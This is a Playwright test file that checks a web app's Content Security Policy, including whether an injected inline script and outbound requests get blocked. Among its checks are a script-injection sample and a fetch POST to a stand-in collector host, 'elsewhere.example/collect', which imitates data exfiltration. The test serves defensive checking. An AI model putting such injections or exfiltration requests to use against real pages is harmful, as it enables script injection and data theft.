import { expect, test, type Page } from './fixtures';
import { Backend } from './backend';
import { startSignedIn } from './app-session';

/** The policy's refusals on the page from its start on: the directive, with the refused address when asked. */
async function watchViolations(page: Page, withAddress: boolean): Promise<() => Promise<string[]>> {
  await page.addInitScript((withAddress) => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(withAddress ? `${e.effectiveDirective} ${e.blockedURI}` : e.effectiveDirective),
    );
  }, withAddress);
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
}

test('the app page carries its security policy: the app runs under it, an injected script does not', async ({ page, request }) => {
  await new Backend(request).reset();
  const violations = await watchViolations(page, true);

  const answer = await page.goto('/');
  expect(answer?.headers()['content-security-policy']).toContain("script-src 'self'");
  await expect(page.getByTestId('segmentation-page')).toBeVisible();

  await page.goto('/dev/media');
  await page.getByRole('button', { name: 'Open PDF' }).tap();
  await expect(page.getByTestId('pdf-view')).toHaveAttribute('data-state', 'ready');
  expect(await violations()).toEqual([]);

  const ran = await page.evaluate(() => {
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true';
    document.body.append(script);
    return (window as unknown as { __injected?: boolean }).__injected ?? false;
  });
  expect(ran).toBe(false);
  await expect.poll(violations).toEqual(['script-src-elem inline']);
});

test('the policy keeps requests, sockets and forms to the app and its back-end; every file says its type is final', async ({
  page,
  request,
}) => {
  await new Backend(request).reset();
  const violations = await watchViolations(page, false);
  const answer = await page.goto('/');
  expect(answer?.headers()['x-content-type-options']).toBe('nosniff');
  await expect(page.getByTestId('segmentation-page')).toBeVisible();
  const script = await page.evaluate(() => document.querySelector<HTMLScriptElement>('script[src]')!.src);
  expect((await request.get(script)).headers()['x-content-type-options']).toBe('nosniff');

  const outcome = await page.evaluate(async () => {
    const fetched = await fetch('https://elsewhere.example/collect', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      () => 'refused',
    );
    const form = document.createElement('form');
    form.method = 'post';
    form.action = 'https://elsewhere.example/form';
    document.body.append(form);
    form.submit();
    form.remove();
    return fetched;
  });
  expect(outcome).toBe('refused');
  await expect.poll(async () => [...new Set(await violations())].sort()).toEqual(['connect-src', 'form-action']);
  expect(page.url()).toBe(answer!.url());
});

test("styles come only from the app's stylesheets: the splash, the screens' animations and an animation player draw without a refusal", async ({
  page,
  request,
}) => {
  await new Backend(request).reset();
  const violations = await watchViolations(page, true);
  const styleRules = () =>
    page.evaluate(() =>
      [...document.styleSheets].flatMap((sheet) =>
        [...sheet.cssRules].map((r) =>
          r instanceof CSSKeyframesRule ? `@keyframes ${r.name}` : r instanceof CSSStyleRule ? r.selectorText : '',
        ),
      ),
    );

  const answer = await page.goto('/');
  expect(answer?.headers()['content-security-policy']).toContain("style-src 'self';");
  expect(await page.locator('style').count()).toBe(0);
  await expect(page.getByTestId('segmentation-page')).toBeVisible();
  expect(await styleRules()).toEqual(
    expect.arrayContaining(['.launch-splash', '@keyframes swipe-hint-in', '@keyframes sign-in-spin', '@keyframes ai-thinking-wiggle']),
  );

  await page.goto('/dev/inspection-overlays');
  await page.getByTestId('show-swipe-hint').tap();
  await expect(page.getByTestId('swipe-hint-overlay')).toBeVisible();

  await startSignedIn(page);
  await page.locator('[role="tab"][data-tab="house"]').tap();
  await page.getByTestId('house-section-debtors').tap();
  await expect(page.getByTestId('debt-animation').locator('svg')).toBeVisible();
  expect(await page.locator('style').count()).toBe(0);
  expect(await violations()).toEqual([]);
});
